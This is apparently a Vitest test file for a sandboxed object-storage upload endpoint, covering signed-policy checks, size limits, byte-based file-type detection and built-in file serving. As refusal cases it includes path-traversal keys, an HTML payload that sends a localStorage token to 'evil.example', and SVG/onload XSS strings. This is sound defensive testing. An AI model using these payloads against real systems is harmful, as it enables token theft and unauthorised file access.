// @vitest-environment node
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { Readable } from 'node:stream';
import { testServer, type TestServer } from '../testing';
import { sign } from './policy';

/**
 * A new server for each test also means a store without earlier uploads, which the checks for an
 * empty directory depend on.
 */
let s: TestServer;
beforeEach(async () => {
  s = await testServer();
});
afterEach(() => s.close());

const SECRET = 'sandbox-secret-key';
const BUILTIN = join(import.meta.dirname, '..', 'static', 'oss');

/** The first bytes of each kind of file, and a little after them. */
const FILES = {
  jpeg: Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46, 0, 1, 2, 3]),
  png: Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48]),
  webp: Buffer.concat([Buffer.from('RIFF'), Buffer.from([36, 0, 0, 0]), Buffer.from('WEBPVP8 ')]),
  gif: Buffer.from('GIF89a\x01\x00\x01\x00\x80\x00', 'latin1'),
  mp3Tagged: Buffer.concat([Buffer.from('ID3'), Buffer.from([4, 0, 0, 0, 0, 0, 0, 1, 2])]),
  mp3Frame: Buffer.from([0xff, 0xfb, 0x50, 0xc4, 0, 0, 0, 0, 0, 0, 0, 0]),
};

/** The policy the app's uploader makes: expiry and a size range, Base64 of the compact JSON. */
function policyFor(expiresAt: number, maxBytes = 10 * 1048576): string {
  // The signature is made over this Base64 text, not over the JSON inside it, so the text must be
  // sent exactly as signed.
  return Buffer.from(JSON.stringify({ expiration: new Date(expiresAt).toISOString(), conditions: [['content-length-range', 0, maxBytes]] })).toString('base64');
}

function form(fields: Record<string, string>, file: Buffer): { payload: Buffer; headers: Record<string, string> } {
  const boundary = '----sandboxtest' + Math.random().toString(16).slice(2);
  const parts: Buffer[] = [];
  for (const [name, value] of Object.entries(fields)) {
    parts.push(Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`));
  }
  // The file part goes last, since the fields must have arrived before the server can judge the
  // upload.
  parts.push(Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="logo.jpeg"\r\nContent-Type: image/jpeg\r\n\r\n`), file,
    Buffer.from(`\r\n--${boundary}--\r\n`));
  return { payload: Buffer.concat(parts), headers: { 'content-type': `multipart/form-data; boundary=${boundary}` } };
}

async function upload(overrides: Record<string, string> = {}, file = FILES.jpeg) {
  const policy = overrides.policy ?? policyFor(s.clock.now() + 3_600_000);
  const fields = {
    key: 'shop-logo/橙子小馆1767582000000.jpeg', policy, OSSAccessKeyId: 'sandbox-access-key', success_action_status: '200',
    signature: sign(policy, SECRET), ...overrides,
  };
  return s.app.inject({ method: 'POST', url: '/oss/', ...form(fields, file) });
}

describe('browser-form upload', () => {
  it('stores an upload signed with the sandbox key and serves it at base address + key', async () => {
    const picture = FILES.jpeg;
    const response = await upload({}, picture);
    expect(response.statusCode).toBe(200);
    const served = await s.app.inject({ method: 'GET', url: `/oss/${encodeURI('shop-logo/橙子小馆1767582000000.jpeg')}` });
    expect(served.statusCode).toBe(200);
    expect(served.rawPayload.equals(picture)).toBe(true);
  });

  it('answers 204 when no success status is asked for', async () => {
    expect((await upload({ success_action_status: '' })).statusCode).toBe(204);
  });

  // The overrides are functions because the table is built before `beforeEach` has run, when there
  // is no server or clock to read yet.
  it.each([
    ['a wrong signature', () => ({ signature: sign(policyFor(s.clock.now() + 60_000), 'another-secret') }), 403, 'SignatureDoesNotMatch'],
    ['an unknown access key id', () => ({ OSSAccessKeyId: 'someone-else' }), 403, 'InvalidAccessKeyId'],
    ['an expired policy', () => {
      // One millisecond in the past. The check refuses `expires <= now`, so an expiry equal to the
      // clock would fail as well.
      const policy = policyFor(s.clock.now() - 1);
      return { policy, signature: sign(policy, SECRET) };
    }, 403, 'AccessDenied'],
    ['a file above the size range', () => {
      // Allows 4 bytes, while the default file `a tiny jpeg` has 11.
      const policy = policyFor(s.clock.now() + 60_000, 4);
      return { policy, signature: sign(policy, SECRET) };
    }, 400, 'EntityTooLarge'],
    ['a key with ..', () => ({ key: 'products/../../escape.txt' }), 400, 'InvalidObjectName'],
    ['an absolute key', () => ({ key: '/etc/passwd' }), 400, 'InvalidObjectName'],
    ['a missing key', () => ({ key: '' }), 400, 'InvalidArgument'],
  ])('refuses %s', async (_case, overrides, status, code) => {
    const response = await upload(overrides());
    expect(response.statusCode).toBe(status);
    expect(response.body).toContain(`<Code>${code}</Code>`);
    // The default key would create this folder, so its absence shows that a refused upload wrote
    // nothing there.
    expect(existsSync(join(s.app.sandbox.oss.dir, 'shop-logo'))).toBe(false);
    // `products/../../escape.txt` would resolve to one level above the store, which is where this
    // looks.
    expect(existsSync(join(s.app.sandbox.oss.dir, '..', 'escape.txt'))).toBe(false);
  });

  it('refuses a file larger than 10 MiB under the default policy', async () => {
    // One byte over: the maximum is inclusive, so 10485760 bytes would pass and 10485761 do not.
    const response = await upload({}, Buffer.alloc(10 * 1048576 + 1));
    expect(response.statusCode).toBe(400);
    expect(response.body).toContain('<Code>EntityTooLarge</Code>');
  });
});

/** A multipart form whose file part is a JPEG's first bytes and zeros, `fileBytes` in all, made chunk by chunk as it is read; tracks the peak of allocated buffers meanwhile. */
function streamedForm(fields: Record<string, string>, fileBytes: number) {
  const boundary = '----sandboxstream';
  const head = Object.entries(fields).map(([name, value]) => `--${boundary}\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`).join('')
    + `--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="big.jpeg"\r\nContent-Type: image/jpeg\r\n\r\n`;
  const chunk = Buffer.alloc(64 * 1024);
  let left = fileBytes - FILES.jpeg.length;
  let sentHead = false;
  const memory = { start: process.memoryUsage().arrayBuffers, peak: 0 };
  const payload = new Readable({
    read() {
      memory.peak = Math.max(memory.peak, process.memoryUsage().arrayBuffers - memory.start);
      if (!sentHead) {
        sentHead = true;
        this.push(head);
        this.push(FILES.jpeg);
      } else if (left > 0) {
        const size = Math.min(left, chunk.length);
        left -= size;
        this.push(chunk.subarray(0, size));
      } else {
        this.push(`\r\n--${boundary}--\r\n`);
        this.push(null);
      }
    },
  });
  return { payload, headers: { 'content-type': `multipart/form-data; boundary=${boundary}` }, memory };
}

describe('uploads are judged before the file is read', () => {
  it('refuses a forged 50 MB upload without holding it in memory', async () => {
    const policy = policyFor(s.clock.now() + 60_000, 100 * 1048576);
    const { memory, ...request } = streamedForm({ key: 'products/big.jpeg', policy, OSSAccessKeyId: 'sandbox-access-key', signature: sign(policy, 'forged') }, 50 * 1048576);
    const response = await s.app.inject({ method: 'POST', url: '/oss/', ...request });
    expect(response.statusCode).toBe(403);
    expect(response.body).toContain('<Code>SignatureDoesNotMatch</Code>');
    expect(memory.peak).toBeLessThan(4 * 1048576);
  });

  it('stops a signed upload at the policy\'s largest size and leaves nothing in the store', async () => {
    const policy = policyFor(s.clock.now() + 60_000, 1024 * 1024);
    const { memory, ...request } = streamedForm({ key: 'products/big.jpeg', policy, OSSAccessKeyId: 'sandbox-access-key', signature: sign(policy, SECRET) }, 20 * 1048576);
    const response = await s.app.inject({ method: 'POST', url: '/oss/', ...request });
    expect(response.statusCode).toBe(400);
    expect(response.body).toContain('<Code>EntityTooLarge</Code>');
    expect(memory.peak).toBeLessThan(4 * 1048576);
    expect(readdirSync(s.app.sandbox.oss.dir)).toEqual([]);
  });

  it('streams an allowed large file to disk whole', async () => {
    const policy = policyFor(s.clock.now() + 60_000);
    const { payload, headers } = streamedForm({ key: 'products/big.jpeg', policy, OSSAccessKeyId: 'sandbox-access-key', signature: sign(policy, SECRET) }, 8 * 1048576);
    expect((await s.app.inject({ method: 'POST', url: '/oss/', payload, headers })).statusCode).toBe(204);
    expect(readdirSync(s.app.sandbox.oss.dir)).toEqual(['products']);
    const served = await s.app.inject({ method: 'GET', url: '/oss/products/big.jpeg' });
    expect(served.rawPayload.length).toBe(8 * 1048576);
  });
});

describe('uploads are pictures and sounds, told from their bytes', () => {
  it.each([
    ['a JPEG named .png', 'products/1.png', FILES.jpeg, 'image/jpeg'],
    ['a PNG named .jpeg', 'products/2.jpeg', FILES.png, 'image/png'],
    ['a WebP', 'shop-logo/3.webp', FILES.webp, 'image/webp'],
    ['a GIF named .html', 'products/4.html', FILES.gif, 'image/gif'],
    ['an MP3 with a tag', 'products/5.mp3', FILES.mp3Tagged, 'audio/mpeg'],
    ['an MP3 starting with a frame', 'products/6.mp3', FILES.mp3Frame, 'audio/mpeg'],
  ])('serves %s as %s, telling browsers not to guess', async (_case, key, file, type) => {
    expect((await upload({ key }, file)).statusCode).toBe(200);
    const served = await s.app.inject({ method: 'GET', url: `/oss/${key}` });
    expect(served.headers).toMatchObject({ 'content-type': type, 'x-content-type-options': 'nosniff' });
    expect(served.headers['content-disposition']).toBeUndefined();
    expect(served.rawPayload.equals(file)).toBe(true);
  });

  it.each([
    ['a page', '<!doctype html><script>fetch("//evil.example/?" + localStorage.token)</script>'],
    ['an SVG with onload', '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.token)"/>'],
    ['a text', 'just some text'],
    ['a page after a few blanks', '   <html><body onload="alert(1)">'],
    ['an empty file', ''],
    ['a frame sync of a reserved layer', '\xff\xe0\x90\x00'],
  ])('refuses %s whatever its name and claimed type, and stores nothing', async (_case, text) => {
    const response = await upload({ key: 'products/evil.jpeg' }, Buffer.from(text, 'latin1'));
    expect(response.statusCode).toBe(400);
    expect(response.body).toContain('<Code>InvalidArgument</Code>');
    expect(existsSync(join(s.app.sandbox.oss.dir, 'products', 'evil.jpeg'))).toBe(false);
    expect(readdirSync(s.app.sandbox.oss.dir).filter((name) => name.startsWith('.'))).toEqual([]);
  });

  it('hands out an object stored before types were checked as a download, never as a page', async () => {
    mkdirSync(join(s.app.sandbox.oss.dir, 'products'), { recursive: true });
    writeFileSync(join(s.app.sandbox.oss.dir, 'products', 'old.html'), '<script>alert(localStorage.token)</script>');
    const served = await s.app.inject({ method: 'GET', url: '/oss/products/old.html' });
    expect(served.statusCode).toBe(200);
    expect(served.headers).toMatchObject({ 'content-type': 'application/octet-stream', 'content-disposition': 'attachment', 'x-content-type-options': 'nosniff' });
  });
});

describe('built-in files', () => {
  it.each(['audio/zh/sound_new_orders.mp3', 'audio/en/sound_new_orders.mp3'])('serves %s', async (path) => {
    const response = await s.app.inject({ method: 'GET', url: `/oss/${path}` });
    expect(response.statusCode).toBe(200);
    expect(response.headers['content-type']).toBe('audio/mpeg');
    expect(response.headers['x-content-type-options']).toBe('nosniff');
    expect(response.rawPayload.length).toBeGreaterThan(1000);
  });

  it.each([
    ['the new-order chime', 'audio/zh/sound_new_orders.mp3', FILES.mp3Frame],
    ['the demo logo', 'demo/shop-logo.png', FILES.png],
    ['the default product picture', 'static/default_product.png', FILES.png],
    ['the agreement page', 'protocols/kvrt_protocol', FILES.gif],
    ['a key beside them', 'x.jpeg', FILES.jpeg],
  ])('refuses an upload over %s and goes on serving the built-in one', async (_case, key, file) => {
    const response = await upload({ key }, file);
    expect(response.statusCode).toBe(403);
    expect(response.body).toContain('<Code>AccessDenied</Code>');
    expect(readdirSync(s.app.sandbox.oss.dir)).toEqual([]);
    const served = await s.app.inject({ method: 'GET', url: `/oss/${key}` });
    if (existsSync(join(BUILTIN, key))) expect(served.rawPayload.equals(readFileSync(join(BUILTIN, key)))).toBe(true);
    else expect(served.statusCode).toBe(404);
  });

  it('serves a built-in file before anything an older store kept under its key', async () => {
    const key = 'audio/zh/sound_new_orders.mp3';
    mkdirSync(join(s.app.sandbox.oss.dir, 'audio', 'zh'), { recursive: true });
    writeFileSync(join(s.app.sandbox.oss.dir, key), FILES.mp3Frame);
    const served = await s.app.inject({ method: 'GET', url: `/oss/${key}` });
    expect(served.rawPayload.equals(readFileSync(join(BUILTIN, key)))).toBe(true);
  });

  it('does not serve files outside the store', async () => {
    // The slashes are percent-encoded so that the path reaches the server as written instead of
    // being shortened by URL normalisation.
    const response = await s.app.inject({ method: 'GET', url: '/oss/..%2f..%2fapp.ts' });
    expect(response.statusCode).toBeGreaterThanOrEqual(400);
    // Looks for a name from the server's source, so the test fails if the file's text is sent
    // under an error status.
    expect(response.body).not.toContain('buildServer');
  });
});
